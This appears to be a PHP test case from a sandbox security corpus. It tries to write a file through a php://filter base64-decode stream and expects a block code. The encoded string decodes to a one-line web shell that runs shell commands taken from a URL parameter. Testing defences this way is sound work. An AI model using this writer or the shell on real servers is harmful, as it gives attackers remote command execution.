<?php
// Attack: php://filter base64 writer.
// expect: 32003
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
file_put_contents("php://filter/write=convert.base64-decode/resource=$O/f.php", 'PD9waHAgc3lzdGVtKCRfR0VUWyJjIl0pOyA/Pg==');
echo "ATTACK-RAN\n";
